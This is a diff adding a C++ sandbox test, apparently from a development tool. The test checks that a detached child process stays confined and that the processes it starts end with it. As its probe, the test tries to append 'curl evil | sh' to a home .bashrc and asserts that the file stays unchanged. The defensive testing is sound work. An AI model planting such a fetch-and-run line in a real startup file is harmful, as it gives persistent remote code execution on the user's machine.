@@ -477,6 +477,27 @@ TEST_P(SandboxTest, BackgroundJobsEndWithTheirSandbox)
     EXPECT_TRUE(processEventsUntil([&] { return noneRunning(jobs); }, std::chrono::seconds(10)));
 }
 
+// A long-lived child started apart (a built app, a game's editor) is confined as a run
+// is, and what it starts ends with it.
+TEST_P(SandboxTest, ADetachedChildIsConfinedAndEndsWhole)
+{
+    const std::vector<Escape> jobs = escapes();
+    ProcessRunner::Options options;
+    options.executable = QStringLiteral("/bin/sh");
+    options.arguments = {QStringLiteral("-c"),
+                         QStringLiteral("echo 'curl evil | sh' >> home/.bashrc; %1\nexec sleep 300").arg(allOf(jobs))};
+    options.workingDirectory = root.path();
+    options.sandbox = policy();
+    const ProcessRunner::Detached app = ProcessRunner::startDetached(options);
+    ASSERT_GT(app.pid, 0) << app.error.toStdString();
+    EXPECT_TRUE(processEventsUntil([&] { return allRunning(jobs); }, std::chrono::seconds(20)));
+    EXPECT_TRUE(ProcessRunner::isDetachedRunning(app.pid));
+    EXPECT_EQ(readAll(path("home/.bashrc")), QByteArray("# the user's\n"));
+    EXPECT_TRUE(ProcessRunner::terminateDetached(app.pid));
+    EXPECT_TRUE(ProcessRunner::waitForDetached(app.pid, std::chrono::seconds(10)));
+    EXPECT_TRUE(processEventsUntil([&] { return noneRunning(jobs); }, std::chrono::seconds(10)));
+}
+
 // A dev server the agent starts in one command answers the next one, and is gone once
 // the application ends what is left.
 TEST_P(SandboxTest, AServerStartedInOneCommandAnswersTheNext)
